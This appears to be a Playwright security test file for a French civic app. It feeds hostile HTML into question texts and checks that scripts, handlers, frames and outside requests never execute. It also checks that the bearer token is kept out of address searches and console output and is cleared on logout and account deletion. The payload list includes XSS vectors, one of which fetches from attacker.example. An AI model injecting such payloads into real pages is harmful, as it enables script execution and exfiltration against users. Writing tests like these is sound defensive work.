/*
 * Runs the app in a browser and checks what reaches the page, the network, the console and the
 * device's storage. The first test replaces the daily question's texts with hostile HTML through
 * the back end's fault route, then looks for traces of it in dialogs, requests, a window variable
 * and the DOM. The others read the headers of the address searches and follow the stored bearer
 * token through login, logout and account deletion. Listeners are attached before the app opens,
 * because events that happen earlier are lost.
 */
import type { Page, Request } from '@playwright/test';
import { createAccount, expect, openLoggedIn, OVERLAYS_SEEN, press, test, typeInto, setLawDay } from './support';

const HOSTILE_HTML = [
  '<p>Avant <script>window.__hostile = "script"; alert("script")</script>après.</p>',
  "<p><img src=\"x\" onerror=\"window.__hostile = 'img'; alert('img'); fetch('https://attacker.example/img')\">Image piégée</p>",
  "<p><a href=\"javascript:window.__hostile='link';alert('link')\">Lien piégé</a></p>",
  '<p><a href="https://attacker.example/phish">Lien extérieur</a></p>',
  '<iframe src="https://attacker.example/frame"></iframe>',
  '<svg onload="alert(\'svg\')"><circle r="4"/></svg>',
  '<p style="background:url(https://attacker.example/css)">Style piégé</p>',
].join('');

/** Everything the page asks of hosts other than the local back end, and every dialog it opens. */
function watch(page: Page, origin: string) {
  const outside: string[] = [];
  const dialogs: string[] = [];
  page.on('request', (request: Request) => {
    const url = request.url();
    // data: and blob: addresses are resolved inside the browser and reach no host, so they don't
    // count as outside.
    if (!url.startsWith(origin) && !url.startsWith('data:') && !url.startsWith('blob:')) outside.push(url);
  });
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog listener exists, Playwright no longer closes dialogs itself: without this call
    // the page would stay blocked on the first alert.
    void dialog.dismiss();
  });
  // The arrays are live: the listeners go on filling them after the return, so read them only once
  // the page has had time to act.
  return { outside, dialogs };
}

test('question HTML with scripts, handlers and javascript: links runs nothing and calls no one', async ({
  page,
  request,
  baseURL,
}) => {
  // Replaces the day already set by the `consoleErrors` fixture, so it must come before the
  // question is fetched and the app opens.
  await setLawDay(request);
  const { token } = await createAccount(request);
  const real = await (
    await request.get('/v1/questions/daily', { headers: { authorization: `Bearer ${token}` } })
  ).json();
  // Built on a genuine answer so that the app still gets every field it expects. That answer is
  // fetched before the fault is set on the same path.
  const hostile = {
    ...real,
    data: {
      ...real.data,
      title: `${real.data.title} <script>alert("titre")</script>`,
      context: HOSTILE_HTML,
      more_infos: HOSTILE_HTML,
      argument_for: HOSTILE_HTML,
      argument_against: HOSTILE_HTML,
    },
  };
  await request.post('/dev/faults', {
    data: { path: 'questions/daily', count: 20, status: 200, body: JSON.stringify(hostile) },
  });

  const seen = watch(page, new URL(baseURL!).origin);
  await openLoggedIn(page, token, OVERLAYS_SEEN);
  const dailyPage = page.getByTestId('home-page-daily');
  // The tag shows as plain text. This also proves that the hostile answer reached the screen;
  // otherwise the empty lists below would prove nothing.
  await expect(dailyPage.getByTestId('home-vote-title')).toContainText('<script>alert("titre")</script>');

  const context = dailyPage.getByTestId('section-context');
  await context.scrollIntoViewIfNeeded();
  await expect(context.getByText('Image piégée')).toBeVisible();
  // The links are shown as chips that open nothing but the glossary.
  await press(context.getByText('Lien piégé'));
  await press(context.getByText('Lien extérieur'));
  // An absence can't be waited for: the checks below would pass at once, before a late request or
  // dialog had a chance to show up.
  await page.waitForTimeout(1000);

  expect(seen.dialogs).toEqual([]);
  expect(seen.outside).toEqual([]);
  // The script, image and link payloads set this variable; the svg one only opens a dialog, and
  // the frame and style ones would show up as outside requests.
  expect(await page.evaluate(() => (window as unknown as { __hostile?: string }).__hostile)).toBeUndefined();
  // None of the markup reached the page as markup.
  const injected = await page.evaluate(
    () =>
      document.querySelectorAll('script:not([src]):not([type]), img[src="x"], iframe, svg[onload], [onerror]').length,
  );
  expect(injected).toBe(0);
  await expect(page).toHaveURL(/\/home$/);
});

test('the address search is asked without the bearer token', async ({ page, request }) => {
  const { token } = await createAccount(request);
  const searches: Request[] = [];
  page.on('request', (r) => {
    if (new URL(r.url()).pathname.startsWith('/address/')) searches.push(r);
  });
  await openLoggedIn(page, token, OVERLAYS_SEEN);
  await press(page.getByRole('tab', { name: 'Question locale' }));
  await press(page.getByTestId('home-page-local').getByRole('button', { name: 'Ajouter ma ville' }));
  await typeInto(page.getByTestId('add-city-sheet').getByLabel('Votre adresse'), 'Marseille');
  await expect(page.getByTestId('add-city-suggestion').first()).toBeVisible();

  // Without this check, the loop would pass on an empty list.
  expect(searches.length).toBeGreaterThan(0);
  for (const search of searches) {
    const headers = await search.allHeaders();
    expect(Object.keys(headers).map((h) => h.toLowerCase())).not.toContain('authorization');
  }
});

async function storedToken(page: Page): Promise<string | null> {
  // Gives the raw entry, which is JSON: a token abc is stored with its quotes, as "abc". A missing
  // entry gives null.
  return page.evaluate(() => localStorage.getItem('bearer_token'));
}

test('a login writes neither password nor token to the console; logout removes the token', async ({
  page,
  request,
}) => {
  const { email, password } = await createAccount(request);
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  await page.addInitScript(() => {
    // Init scripts run again on each load, including the reload below. The session flag survives
    // it, so the seed is written only once.
    if (!sessionStorage.getItem('agorel_seeded')) localStorage.setItem('onboarding_done', 'true');
    sessionStorage.setItem('agorel_seeded', '1');
  });
  await page.goto('/login');
  await typeInto(page.getByLabel('Adresse mail'), email);
  await typeInto(page.getByLabel('Mot de passe', { exact: true }), password);
  await press(page.getByRole('button', { name: 'Je me connecte' }));
  await expect(page).toHaveURL(/\/home$/);

  const token = JSON.parse((await storedToken(page)) ?? 'null') as string | null;
  expect(token).toEqual(expect.any(String));
  for (const line of lines) {
    expect(line).not.toContain(password);
    expect(line).not.toContain(token);
  }

  await press(page.getByRole('tab', { name: 'Profil' }));
  await press(page.getByRole('button', { name: 'Paramètres' }));
  await press(page.getByRole('button', { name: 'Déconnexion' }));
  await expect(page).toHaveURL(/\/login$/);
  // Read once, without retry: the token must already be gone when the login address shows.
  expect(await storedToken(page)).toBeNull();
  // The token that was used is no longer sent by the app: a reload stays on the login.
  await page.reload();
  await expect(page).toHaveURL(/\/login$/);
});

test('deleting the account removes the token from the device', async ({ page, request }) => {
  const { token } = await createAccount(request);
  await openLoggedIn(page, token, OVERLAYS_SEEN);
  await expect(page.getByTestId('home-page-daily')).toBeVisible();
  // Shows that the token was there, so that the null at the end means a removal.
  expect(await storedToken(page)).toBe(JSON.stringify(token));

  await press(page.getByRole('tab', { name: 'Profil' }));
  await press(page.getByRole('button', { name: 'Paramètres' }));
  await press(page.getByRole('button', { name: 'Mon compte' }));
  await press(page.getByRole('button', { name: 'Supprimer mon compte' }));
  // Names match on substrings by default; `exact` keeps "Supprimer" from also matching a longer
  // label.
  await press(page.getByTestId('alert-dialog').getByRole('button', { name: 'Supprimer', exact: true }));
  await expect(page).toHaveURL(/\/login$/);
  expect(await storedToken(page)).toBeNull();
});
